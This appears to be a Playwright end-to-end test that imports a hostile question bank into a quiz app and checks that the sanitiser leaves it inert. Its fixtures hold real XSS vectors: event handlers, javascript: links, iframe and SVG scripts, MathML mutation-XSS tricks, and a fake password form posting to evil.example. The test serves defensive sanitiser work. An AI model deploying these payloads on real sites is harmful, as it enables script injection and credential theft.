// A hostile question bank, imported as an operator would, shown in the question screen: nothing in
// it may run, submit, restyle the app or load from another host.
import { endpoints } from '@qc/contract'
import { PAST_GATE, expect, test, topPage } from './support'
import { startOwnService, type OwnService } from './support/ownService'

const WORD = '恶意样题'

const HOSTILE = [
  `<p>${WORD}：以下哪项正确？</p>`,
  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请重新输入密码"><button type="submit">确认</button></form>',
  '<style>body{background:rgb(255,0,0)!important} .rich-text{display:none}</style>',
  '<link rel="stylesheet" href="https://evil.example/a.css">',
  // a picture from elsewhere is refused at import; the bank's own keeps no handler
  '<img src="/api/media/cash-flow.svg" onerror="window.__pwned=1">',
  '<svg><script>window.__pwned=2</script><image href="https://evil.example/s.png"/></svg>',
  '<a href="javascript:window.__pwned=3">点我</a>',
  '<iframe srcdoc="<script>parent.__pwned=4</script>"></iframe>',
  '<p style="position:fixed;inset:0;background:#000" onclick="window.__pwned=5">遮罩</p>',
  '<math><mi xlink:href="javascript:window.__pwned=6" href="javascript:window.__pwned=7" onclick="window.__pwned=8">x</mi>',
  '<semantics><mi>y</mi><annotation-xml encoding="text/html"><img src="/api/media/cash-flow.svg" onerror="window.__pwned=9"></annotation-xml></semantics>',
  '<mtext><script>window.__pwned=10</script><style>body{background:rgb(255,0,0)!important}</style>z</mtext></math>',
  // markup that the parser moves out of a formula once it is read again
  '<math><mtext><table><mglyph><style><img src="/api/media/cash-flow.svg" onerror="window.__pwned=11"></style></mglyph></table></mtext></math>',
  '<math><mglyph src="https://evil.example/g.png"></mglyph><maction actiontype="statusline"><mi>m</mi><mtext>javascript:window.__pwned=12</mtext></maction></math>',
  '<math href="javascript:window.__pwned=13"><mi>h</mi></math>',
  // an equation as the Word import writes it stays a formula
  '<p>公式 <math><mfrac><mrow><mn>1</mn></mrow><mrow><msup><mrow><mi>n</mi></mrow><mrow><mn>2</mn></mrow></msup></mrow></mfrac></math></p>',
].join('')

// options are text: their formulas are segments between markers, which no typing makes
const OPTIONS = [
  '甲 \uE000<math><mi onclick="window.__pwned=14" href="javascript:window.__pwned=15">x</mi><mtext><img src="/api/media/cash-flow.svg" onerror="window.__pwned=16"></mtext></math>\uE001',
  '乙 \uE000<math alttext="x^2"><msup><mi>x</mi><mn>2</mn></msup></math>\uE001 <b>粗</b>',
]

const PASSWORD = 'hostile-Pass-2026'

// A service of its own on its own database, so that the other tests never see this bank.
let service: OwnService

test.beforeAll(async () => {
  const bank = {
    courses: [
      {
        name: '恶意课程',
        chapters: [
          {
            name: '第一章',
            questions: [{ type: 1, title: HOSTILE, options: OPTIONS, answer: 'A', explain: HOSTILE }],
          },
        ],
      },
    ],
  }
  service = await startOwnService('hostile', bank, { phone: '13500000001', password: PASSWORD })
})

test.afterAll(async () => {
  await service?.stop()
})

// The sanitiser parses the hostile text, and the browser reports every handler and style the policy
// blocks in it (this context does not fail on those reports): what counts is that none of it runs or shows.
test('a hostile bank renders inert in the question screen', async ({ browser }) => {
  const { url, call } = service
  const context = await service.context(browser)
  try {
    const courses = await call(endpoints.question.getClassList)
    const tab = courses.data.subjects.findIndex((c) => c.name === '恶意课程')
    const course = courses.data.subjects[tab]?.id
    expect(course).toBeDefined()
    const user = (await call(endpoints.login_sms_app.login, { username: '13500000001', password: PASSWORD }))
      .data

    const outside: string[] = []
    context.on('request', (r) => {
      if (!r.url().startsWith(url) && !r.url().startsWith('data:')) outside.push(r.url())
    })
    const page = await context.newPage()
    await page.goto('/config.json')
    await page.evaluate(
      (entries) => {
        for (const [k, v] of entries) localStorage.setItem(k, JSON.stringify(v))
      },
      Object.entries({ ...PAST_GATE, getsubjectid: course, getTabCur: tab, UserInfo: user }),
    )
    await page.goto('/')
    const home = topPage(page, 'pages/index/index')
    await home.locator('input[type="search"]').fill(WORD)
    await home.getByRole('button', { name: '搜索' }).click()
    await topPage(page, 'pages/search/search').locator('.hit-row').first().click()
    const stem = topPage(page).locator('.slide[data-index="0"] .stem')
    await expect(stem).toContainText(WORD)
    await stem.getByText('遮罩').click()
    await stem.getByText('点我').click()

    const rich = page.locator('.rich-text')
    for (const tag of [
      'form',
      'input',
      'button',
      'style',
      'link',
      'svg',
      'iframe',
      'semantics',
      'annotation-xml',
      'script',
      'a',
      '[style]',
      '[onclick]',
    ]) {
      await expect(rich.locator(tag), tag).toHaveCount(0)
    }
    // formulas stay formulas, with none of the links or handlers written on them
    await expect(stem.locator('math mfrac msup')).toHaveCount(1)
    expect(
      await rich.evaluateAll((boxes) =>
        boxes.flatMap((box) =>
          Array.from(box.querySelectorAll('math, math *')).flatMap((el) => el.getAttributeNames()),
        ),
      ),
    ).toEqual([])
    // the options' formulas are formulas, without handler, link or picture; their text stays text
    const choices = topPage(page).locator('.slide[data-index="0"] .choice')
    await expect(choices.nth(1).locator('math msup')).toHaveCount(1)
    await expect(choices.nth(1)).toContainText('<b>粗</b>')
    await expect(choices.locator('img, b, [onclick], [href]')).toHaveCount(0)
    // nothing but MathML inside a formula, in markup and in options alike
    expect(
      await topPage(page)
        .locator('.slide[data-index="0"]')
        .evaluate((slide) =>
          Array.from(slide.querySelectorAll('math *'))
            .filter((el) => el.namespaceURI !== 'http://www.w3.org/1998/Math/MathML')
            .map((el) => el.localName),
        ),
    ).toEqual([])
    // the bank's own picture stays, without its handler
    await expect(rich.locator('img')).toHaveCount(1)
    await expect(rich.locator('img[onerror]')).toHaveCount(0)
    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
      'rgb(255, 0, 0)',
    )
    await expect(stem).toBeVisible()
    expect(outside).toEqual([])
  } finally {
    await context.close()
  }
})
